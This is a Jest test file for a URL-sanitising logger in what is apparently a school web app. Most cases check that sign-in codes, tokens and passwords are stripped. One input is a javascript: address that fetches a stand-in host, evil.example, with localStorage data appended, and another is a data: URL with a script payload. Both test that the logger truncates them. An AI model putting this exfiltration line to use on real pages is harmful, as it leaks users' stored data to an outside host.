import { urlForLog } from './url_for_log';

describe('urlForLog', () => {
  it.each<[string, string | URL | null | undefined, string]>([
    [
      'a sign-in code in the query',
      'https://sso.school.example/cb?code=abc123&state=x',
      'https://sso.school.example/cb',
    ],
    [
      'a token in the fragment',
      'https://app.school.example/done#access_token=t0k',
      'https://app.school.example/done',
    ],
    [
      'a user name and password before the host',
      'https://ana:secret@files.school.example/a.pdf?sig=1',
      'https://files.school.example/a.pdf',
    ],
    [
      'a URL object',
      new URL('http://127.0.0.1:4210/app/files/a.pdf?v=2'),
      'http://127.0.0.1:4210/app/files/a.pdf',
    ],
    [
      'a mail link with a subject',
      'mailto:office@school.example?subject=Absence',
      'mailto:office@school.example',
    ],
    ['a phone number with a fragment sign', 'tel:*21#', 'tel:*21'],
    [
      'a script address',
      'javascript:fetch("https://evil.example/?" + localStorage.x)',
      'javascript:…',
    ],
    ['a data address', 'data:text/html,<script>alert(1)</script>', 'data:…'],
    [
      'a relative path with a query',
      '/app/private-files/report.pdf?token=abc',
      '/app/private-files/report.pdf',
    ],
    [
      'a plain address without query',
      'https://school.example/news/12',
      'https://school.example/news/12',
    ],
    ['no URL at all', null, 'null'],
  ])('%s', (_name, url, expected) => {
    expect(urlForLog(url)).toBe(expected);
  });
});
